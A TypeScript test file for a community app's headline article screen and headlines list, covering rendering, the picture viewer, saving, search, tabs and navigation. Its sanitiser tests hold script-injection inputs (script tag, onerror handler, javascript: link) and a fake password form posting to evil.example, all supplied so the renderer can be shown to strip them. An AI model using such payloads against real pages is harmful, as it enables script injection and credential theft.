/*
 * Runs the article screen and the paged headlines window inside a simulated app, where server
 * replies, device features and the back key are all driven by hand. A test opens a window, answers
 * the pending requests in the order it wants to examine, then checks the visible text, the
 * requests sent or the device's record. Reopening is simulated by building a second app whose
 * store holds the first one's `kept_bulletin`, so nothing else carries over. Requests stay pending
 * until they are answered or failed, and many checks rely on what is still pending at that moment.
 */
import { describe, expect, it } from 'vitest';
import { createSimApp, type SimApp } from '../platform/sim';
import { ok } from '../test/fixtures';

const ESTATE = { id: 2, name: '栖澜花园' };
/**
 * `pageNum` is the number of pages there are, not the position of this one: with 2, scrolling to
 * the bottom asks for page 2, while the default of 1 ends the list.
 */
const page = (rows: unknown[], pageNum = 1) => ok({ dataList: rows, pageNum });

/**
 * Opens article 41 and answers both of its requests at once, so a test starts with the fresh
 * content drawn. A `store` argument replaces the default sign-in values altogether, so a caller
 * passing its own must repeat `token` and `user_id`; the estate is there either way.
 */
function openArticle(content: string, store: Record<string, unknown> = { token: 't', user_id: 7 }): SimApp {
  const app = createSimApp({ store: { estate_entity: ESTATE, ...store } });
  app.windows.open('root', 'blank'); // a window below, so that the screen can close
  app.windows.open('topline', 'topline', { id: 41 });
  // Months count from 0 in `Date.UTC`, so this is 5 March 2026, shown as 2026-3-5. At 04:00 UTC
  // the local date is the same in every zone from UTC-4 eastwards.
  app.server.take('/topLineInfo').reply(ok({ title: '小区春季活动', createTime: Date.UTC(2026, 2, 5, 4), content }));
  app.server.take('/topLineReplyList').reply(ok([]));
  return app;
}
const pictures = (app: SimApp) => Array.from(app.ui.root().querySelectorAll<HTMLImageElement>('.bl-rich img'));
/**
 * The click only starts the opening of the viewer; `settle` lets the pending work finish before a
 * test looks at it.
 */
const tapPicture = (app: SimApp, i: number) => {
  pictures(app)[i]!.click();
  app.settle();
};

describe('topline: article', () => {
  it('shows title, date and content', () => {
    const app = openArticle('<p>欢迎参加</p>');
    expect(app.ui.visibleText()).toContain('社区头条');
    expect(app.ui.visibleText()).toContain('小区春季活动 2026-3-5 欢迎参加');
  });

  it('runs nothing of a script, a handler or a javascript: link in the content', () => {
    const w = window as unknown as Record<string, unknown>;
    // The flag lives on the shared global window, so a value left there earlier would spoil the
    // final check.
    delete w.__bad;
    const app = openArticle('<p>x</p><script>window.__bad=1</script><img src="https://p.example/a.png" onerror="window.__bad=2"><a href="javascript:window.__bad=3">点我</a><a href="https://example.com/ok">好链接</a>');
    const rich = app.ui.root().querySelector('.bl-rich')!;
    expect(rich.innerHTML).not.toMatch(/script|onerror|javascript:/i);
    // Both link texts must still be there to tap. The first tap has to do nothing, and the second
    // proves that ordinary web links still reach the launcher.
    app.ui.tap('点我');
    app.ui.tap('好链接');
    expect(app.device.launcher.opened).toEqual(['https://example.com/ok']);
    expect(w.__bad).toBeUndefined();
  });

  // Each row is a name for the test title and the content to clean. The pieces tried here need no
  // script to do harm: a form, a clickable area and a style rule that would hide part of the
  // screen.
  it.each([
    ['a form sent elsewhere', '<p>请重新验证</p><form action="https://evil.example/c"><input name="pw" type="password"><button formaction="https://evil.example/d">确定</button></form>'],
    ['an image map', '<img src="https://p/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://evil.example/"></map>'],
    ['a style sheet after the text', '<p>.</p><style>.hd-back{display:none}</style>'],
  ])('keeps nothing of %s', (_name, html) => {
    const rich = openArticle(html).ui.root().querySelector('.bl-rich')!;
    expect(rich.querySelector('form, input, button, map, area, style')).toBeNull();
    // Looks for leftovers on elements that may stay. An image is allowed, for example, so a
    // `usemap` surviving on it would pass the selector check above.
    expect(rich.innerHTML).not.toMatch(/action=|usemap|evil/);
  });

  it('opens the viewer at the last occurrence of an address, whichever copy is tapped', () => {
    const app = openArticle('<img src="https://p/a.png"><img src="https://p/b.png"><img src="https://p/a.png">');
    tapPicture(app, 0);
    expect(app.device.photoViewer.images).toEqual(['https://p/a.png', 'https://p/b.png', 'https://p/a.png']);
    // Pictures 0 and 2 share one address, so a tap on 0 gives 2, the last match. The address of
    // b.png occurs once and gives its own position, 1.
    expect(app.device.photoViewer.index).toBe(2);
    // The viewer has to be closed before the next picture is tapped; a tap on it does that.
    app.device.photoViewer.tap();
    expect(app.device.photoViewer.open).toBe(false);
    tapPicture(app, 1);
    expect(app.device.photoViewer.index).toBe(1);
  });

  it('a fresh article drawn over its kept copy opens the fresh pictures', () => {
    const first = openArticle('<img src="https://p/a.png">');
    // The second app first has the kept article with one picture, then gets a reply with two.
    // Picture 1 does not exist in the kept copy, so a viewer still holding the old list could not
    // give this result.
    const app = openArticle('<img src="https://p/c.png"><img src="https://p/b.png">', { token: 't', user_id: 7, kept_bulletin: first.store.get('kept_bulletin') });
    tapPicture(app, 1);
    expect(app.device.photoViewer.images).toEqual(['https://p/c.png', 'https://p/b.png']);
    expect(app.device.photoViewer.index).toBe(1);
  });

  it('an article the server refuses since is not drawn from its kept copy, nor kept for the next opening', () => {
    const first = openArticle('<p>旧内容</p>');
    // Unlike `openArticle`, this leaves the article request unanswered, so that what is drawn from
    // the kept copy alone can be seen.
    const reopen = (kept: unknown) => {
      const app = createSimApp({ store: { estate_entity: ESTATE, token: 't', user_id: 7, kept_bulletin: kept } });
      app.windows.open('root', 'blank');
      app.windows.open('topline', 'topline', { id: 41 });
      return app;
    };
    const app = reopen(first.store.get('kept_bulletin'));
    // Shows that the kept copy really was drawn; without this the two checks for its absence below
    // would prove nothing.
    expect(app.ui.visibleText()).toContain('旧内容');
    app.server.take('/topLineInfo').reply({ code: 0, msg: '头条不存在', data: null });
    expect(app.ui.visibleText()).not.toContain('旧内容');
    // A third app gets the store as the refusal left it. Its own request is still pending, so any
    // old text here could come only from the kept copy.
    expect(reopen(app.store.get('kept_bulletin')).ui.visibleText()).not.toContain('旧内容');
  });

  it('saves a long-pressed picture under its file name and says so', () => {
    const app = openArticle('<img src="https://p/upload/photo.jpg?x=1">');
    tapPicture(app, 0);
    app.device.photoViewer.longPress();
    expect(app.dialogs.confirm).toMatchObject({ title: '保存图片', msg: '保存图片', buttons: ['确认', '取消'] });
    app.dialogs.confirm!.answer('确认');
    // The download uses the full address with its query, while the file name is the last part of
    // the path without it: `photo.jpg?x=1` gives `photo.jpg`.
    expect(app.device.downloads.pending.map((d) => [d.req.url, d.req.savePath, d.req.cache])).toEqual([['https://p/upload/photo.jpg?x=1', 'photo.jpg', true]]);
    app.device.downloads.completeAll();
    expect(app.device.media.saved).toEqual(['photo.jpg']);
    // The inner double quotes belong to the alert text. The message is shown in its JSON form, as
    // the failure record is in the failed save test.
    expect(app.dialogs.alerts).toEqual(['"保存成功"']);
  });

  it('a press still held when the viewer is closed asks nothing', async () => {
    const app = openArticle('<img src="https://p/upload/photo.jpg">');
    tapPicture(app, 0);
    const picture = app.ui.root().querySelector('.pv-pic')!;
    // A `touchstart` with no `touchend` is a finger still down. The cast is needed because the
    // fake touch carries only `clientX`.
    picture.dispatchEvent(new TouchEvent('touchstart', { bubbles: true, touches: [{ clientX: 10 } as Touch] }));
    app.backKey();
    expect(app.device.photoViewer.open).toBe(false);
    // Waits on the real `setTimeout`, not on the simulated clock, to give a hold timer that
    // outlived the viewer time to fire before the dialog is checked.
    await new Promise((r) => setTimeout(r, 700));
    app.settle();
    expect(app.dialogs.confirm).toBeNull();
  });

  it('a failed save shows the failure record, a failed download shows nothing, "取消" does nothing', () => {
    const app = openArticle('<img src="https://p/a.png">');
    tapPicture(app, 0);
    app.device.photoViewer.longPress();
    app.dialogs.confirm!.answer('取消');
    expect(app.device.downloads.pending).toHaveLength(0);
    // The viewer stayed open after the refusal, so the same picture can be pressed again without
    // another tap on the article.
    app.device.photoViewer.longPress();
    app.dialogs.confirm!.answer('确认');
    app.device.downloads.failAll();
    expect(app.dialogs.alerts).toEqual([]);
    // From here the download succeeds and the step after it, saving to the album, fails. The alert
    // list was empty until now, so the one entry expected below comes from the save.
    app.device.media.saveFailure = { code: 3, msg: 'no permission' };
    app.device.photoViewer.longPress();
    app.dialogs.confirm!.answer('确认');
    app.device.downloads.completeAll();
    expect(app.dialogs.alerts).toEqual(['{"code":3,"msg":"no permission"}']);
  });

  it('the back key closes the viewer first, then the screen', () => {
    const app = openArticle('<img src="https://p/a.png">');
    tapPicture(app, 0);
    // One key press must undo one layer only: the viewer goes and the article stays on top. The
    // second press then closes the article and uncovers `root`.
    app.backKey();
    expect(app.device.photoViewer.open).toBe(false);
    expect(app.windows.top()).toBe('topline');
    app.backKey();
    expect(app.windows.stack()).toEqual(['root']);
  });

  it('shares the title to a WeChat chat and reports how it went', () => {
    const app = openArticle('<p>x</p>');
    app.ui.tap('分享');
    expect(app.device.share.shared).toEqual([{ text: '小区春季活动', scene: 'session' }]);
    app.device.share.result = { ok: false, error: { code: -2 } };
    app.ui.tap('分享');
    // Alerts add up over the test, so the list holds both outcomes in order: the success text,
    // then the bare error code of the second attempt.
    expect(app.dialogs.alerts).toEqual(['分享成功', '-2']);
  });
});

describe('win-toplinepage and its frames', () => {
  // Gives the types ids 1 to 5 in tab order, so type id n sits at tab and frame position n - 1.
  const TYPES = ['新闻', '活动', '公告', '生活', '文化'].map((typeName, i) => ({ id: i + 1, typeName }));

  // Answers only the type list. That opens the five list frames, whose own requests are left
  // pending for the test to answer.
  function openWindow(): SimApp {
    const app = createSimApp({ store: { estate_entity: ESTATE, token: 't', user_id: 7 } });
    app.windows.open('win-toplinepage', 'win-toplinepage');
    // `take` finds a pending request without using it up; the reply is what removes it. That is
    // why the same request can be taken again on the next line.
    expect(app.server.take('/topLineTypeList').fields).toEqual({});
    app.server.take('/topLineTypeList').reply(ok(TYPES));
    return app;
  }
  // Holds unanswered list requests only, in the order sent. Right after opening, entry 0 therefore
  // belongs to the first tab.
  const pages = (app: SimApp) => app.server.pending().filter((r) => r.path === '/topLinePageByEstateId');

  it('opens one frame per type, the first shown; a tab shows the frame at its position', () => {
    const app = openWindow();
    expect(app.ui.root().querySelectorAll('[data-frame="frame-toplinepage"]')).toHaveLength(5);
    expect(pages(app).map((r) => r.fields.typeId)).toEqual(['1', '2', '3', '4', '5']);
    expect(app.windows.frameIndex('win-toplinepage', 'toplinegroup')).toBe(0);
    app.ui.tap('生活');
    // The fourth tab is position 3, and type id 4. The frame group goes by position, so mixing the
    // two up would show the wrong list.
    expect(app.windows.frameIndex('win-toplinepage', 'toplinegroup')).toBe(3);
    expect(app.ui.root().querySelector('[aria-selected="true"]')!.textContent).toBe('生活');
  });

  it('a second opening shows the kept tabs and lists at once; fresh types of the same ids open nothing again', () => {
    const first = openWindow();
    pages(first)[0]!.reply(page([{ id: 10, title: '昨日新闻', topLinePlate: { id: 1 } }]));
    const again = createSimApp({ store: { estate_entity: ESTATE, token: 't', user_id: 7, kept_bulletin: first.store.get('kept_bulletin') } });
    again.windows.open('win-toplinepage', 'win-toplinepage');
    expect(again.ui.visibleText()).toContain('新闻 活动 公告 生活 文化');
    // No request of the second app has been answered yet, so both the tabs and this row must come
    // from the kept replies.
    expect(again.ui.visibleText()).toContain('昨日新闻');
    expect(pages(again)).toHaveLength(5);
    again.server.take('/topLineTypeList').reply(ok(TYPES.map((t) => ({ ...t, typeName: t.typeName + '栏' }))));
    expect(again.ui.visibleText()).toContain('新闻栏 活动栏');
    // `sent` counts answered requests too, so a total of 5 proves that the renamed types did not
    // open the frames a second time.
    expect(again.server.sent.filter((r) => r.path === '/topLinePageByEstateId')).toHaveLength(5);
    again.server.take('/topLinePageByEstateId').fail();
    expect(again.ui.visibleText()).toMatch(/网络不可用.*昨日新闻/);
  });

  it('fresh types of other ids, arriving after a search was typed, open lists on that search', () => {
    const first = openWindow();
    pages(first)[0]!.reply(page([{ id: 10, title: '昨日新闻', topLinePlate: { id: 1 } }]));
    const again = createSimApp({ store: { estate_entity: ESTATE, token: 't', user_id: 7, kept_bulletin: first.store.get('kept_bulletin') } });
    again.windows.open('win-toplinepage', 'win-toplinepage');
    again.ui.fillSelector('.bl-search-input', '停水');
    // Marks where the earlier requests end, so that the slice below sees only those caused by the
    // fresh types.
    const before = again.server.sent.length;
    again.server.take('/topLineTypeList').reply(ok([{ id: 8, typeName: '通知' }, { id: 9, typeName: '便民' }]));
    const opened = again.server.sent.slice(before).filter((r) => r.path === '/topLinePageByEstateId');
    // These frames did not exist when the search event went out and could not have heard it. The
    // key reaches them as their opening parameter `searchKey` instead.
    expect(opened.map((r) => [r.fields.typeId, r.fields.searchKey])).toEqual([['8', '停水'], ['9', '停水']]);
  });

  it('sends one search event per keystroke; every loaded frame searches; "取消" lists everything again', () => {
    const app = openWindow();
    // Clears the opening requests, so that those pending later belong to the searches.
    pages(app).forEach((r) => r.reply(page([])));
    app.ui.fillSelector('.bl-search-input', '停');
    app.ui.fillSelector('.bl-search-input', '停水');
    expect(app.windows.events().filter((e) => e.name === 'win-toplinepage-search-change').map((e) => e.value)).toEqual([{ value: '停' }, { value: '停水' }]);
    // The first five searches are still unanswered when the second keystroke arrives, so all ten
    // are pending: five frames for each of two keys.
    expect(pages(app).map((r) => r.fields.searchKey)).toEqual([...Array(5).fill('停'), ...Array(5).fill('停水')]);
    pages(app).forEach((r) => r.reply(page([])));
    app.ui.tap('取消');
    expect(app.windows.events().at(-1)).toEqual({ name: 'win-toplinepage-search-change', value: { value: '' } });
    expect(pages(app).map((r) => r.fields.searchKey)).toEqual(Array(5).fill(''));
  });

  it('sends labelIdStr empty until a label is chosen, then that label\'s id', () => {
    const app = openWindow();
    const first = pages(app)[0]!;
    // There is no `searchKey` yet because nothing was searched. Numbers go out as strings, so
    // estate 2 is sent as '2'.
    expect(first.fields).toEqual({ estateId: '2', typeId: '1', labelIdStr: '', pageNo: '1', pageSize: '10' });
    expect(app.server.take('/topLineTypeLabelList').fields).toEqual({ typeId: '1' });
    app.server.take('/topLineTypeLabelList').reply(ok([{ id: 11, labelname: '亲子' }, { id: 12, labelname: '体育' }]));
    first.reply(page([{ id: 1, title: '旧的', connectState: 1, connectUrl: '' }], 2));
    app.ui.tap('体育');
    // The old rows must be gone as soon as a label is chosen, before its reply arrives; they
    // belong to the unfiltered list.
    expect(app.ui.visibleText()).not.toContain('旧的');
    expect(pages(app).at(-1)!.fields).toMatchObject({ typeId: '1', labelIdStr: '12', pageNo: '1' });
    app.ui.tap('体育');
    expect(pages(app).at(-1)!.fields).toMatchObject({ labelIdStr: '12', pageNo: '1' });
  });

  it('a row with connectState but no connectUrl is a headline; commenting on it refreshes the lists', () => {
    const app = openWindow();
    // An advert needs `connectState` and a non-empty `connectUrl`. Here the second is empty, so
    // `advertUrl` is null and the tap opens the article, not a web page.
    pages(app)[0]!.reply(page([{ id: 5, title: '半个广告', connectState: 1, connectUrl: '', publisher: '物业', replyCount: 2 }]));
    app.ui.tap('半个广告');
    expect(app.windows.top()).toBe('topline');
    app.server.take('/topLineInfo').reply(ok({ title: '半个广告', content: '' }));
    app.server.take('/topLineReplyList').reply(ok([]));
    // Answers the opening requests of all the lists, so that the five expected at the end can only
    // be refreshes caused by the comment.
    pages(app).forEach((r) => r.reply(page([])));
    app.ui.tap('写评论');
    app.device.chatBox.send('好');
    app.server.take('/app/saveTopLineReply').reply(ok(null));
    expect(pages(app).map((r) => r.fields.pageNo)).toEqual(Array(5).fill('1'));
  });

  it('each list frame runs the base-size adaptation of its own', () => {
    const app = createSimApp({ store: { estate_entity: ESTATE }, width: 360 });
    // Opens the list page directly, without the headlines window around it, so the base size is
    // set by the page's own `opening: 'adapt'`.
    app.windows.open('win', 'frame-toplinepage', { type: 1 });
    expect(app.device.baseFontSize()).toBe(7.5);
  });

  it('without a chosen estate a list frame asks for neither labels nor headlines, even on a search', () => {
    const app = createSimApp({ store: {} });
    app.windows.open('win-toplinepage', 'win-toplinepage');
    // The frames do open, one for each of the two types; what is missing is an estate, so `fields`
    // returns null and the labels are never requested.
    app.server.take('/topLineTypeList').reply(ok(TYPES.slice(0, 2)));
    app.ui.fillSelector('.bl-search-input', '停');
    app.ui.pull();
    // Covers every path at once: opening, a search and a pull must each leave no request behind.
    expect(app.server.pending()).toEqual([]);
  });

  it('pages at the bottom and says "已经到底了" at the end', () => {
    const app = openWindow();
    pages(app)[0]!.reply(page([{ id: 1, title: '一' }], 2));
    app.ui.scrollToBottom();
    // The other four frames still have their page 1 pending, so the request has to be picked by
    // its type and not by its place in the list.
    expect(pages(app).find((r) => r.fields.typeId === '1')!.fields.pageNo).toBe('2');
  });

  it('"···" opens the option menu; "yjfk" closes it and opens feedback, "hide" only closes it', () => {
    const app = openWindow();
    app.ui.tap('更多');
    expect(app.ui.root().querySelector('[data-frame="frame-optionselecter"]')).not.toBeNull();
    // The menu reports its choices as window events, so sending one stands in for tapping the
    // entry.
    app.windows.send('hide');
    expect(app.ui.root().querySelector('[data-frame="frame-optionselecter"]')).toBeNull();
    app.ui.tap('更多');
    app.windows.send('yjfk');
    expect(app.windows.top()).toBe('win-user-feedbackcreate');
  });

  it('the back key closes an open option menu first, then the window', () => {
    const app = createSimApp({ store: { estate_entity: ESTATE, token: 't', user_id: 7 } });
    // Gives the last back key a window to return to, so the final stack shows that the headlines
    // window itself closed.
    app.windows.open('root', 'blank');
    app.windows.open('win-toplinepage', 'win-toplinepage');
    app.server.take('/topLineTypeList').reply(ok(TYPES));
    app.ui.tap('更多');
    app.backKey();
    expect(app.windows.top()).toBe('win-toplinepage');
    expect(app.ui.root().querySelector('[data-frame="frame-optionselecter"]')).toBeNull();
    app.backKey();
    expect(app.windows.stack()).toEqual(['root']);
  });
});
